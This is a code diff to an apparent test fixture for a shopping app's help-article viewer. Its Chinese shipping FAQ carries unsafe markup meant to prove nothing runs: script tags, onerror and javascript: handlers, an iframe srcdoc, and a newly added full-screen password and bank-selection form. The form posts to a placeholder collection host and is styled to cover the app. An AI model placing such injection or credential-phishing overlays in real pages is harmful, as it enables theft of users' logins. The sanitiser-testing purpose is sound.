@@ -26,6 +26,9 @@ export const ARTICLE_TAMPER_FLAG = '__articleTampered'
 
 const tamper = `window.${ARTICLE_TAMPER_FLAG}=true`
 
+/** The outside page the help article links to: a tap opens it outside the app. */
+export const ARTICLE_OUTSIDE_LINK = 'https://help.tovanu.example/faq'
+
 export const ARTICLES: Article[] = [
   {
     id: 1,
@@ -35,7 +38,12 @@ export const ARTICLES: Article[] = [
       '<h3>运费怎么计算？</h3><p>首重1公斤10元，续重每公斤5元，快递员上门称重后确定运费。</p>' +
       // markup of an unsafe source: the app shows the text and nothing of it runs
       `<p>页面里的脚本不会运行：<script>${tamper}</script><img src="data:," alt="" onerror="${tamper}"><a href="javascript:${tamper}" onclick="${tamper}">联系客服</a></p>` +
-      `<iframe srcdoc="<script>parent.${tamper}</script>"></iframe>`,
+      `<iframe srcdoc="<script>parent.${tamper}</script>"></iframe>` +
+      // a password form drawn over the whole app, styled by itself and by the app's own overlay class
+      '<form action="https://collect.example.test/login" method="post" style="position:fixed;inset:0;z-index:9999;background:#fff">' +
+      '<input type="password" name="password" placeholder="请输入登录密码"><select name="bank"></select><textarea name="note"></textarea>' +
+      '<input type="submit" value="登录"></form><div class="van-overlay"></div><style>.allText p{position:fixed;top:0}</style>' +
+      `<p>更多问题请查看<a href="${ARTICLE_OUTSIDE_LINK}" target="_top">在线帮助</a>。</p>`,
   },
   {
     id: 2,
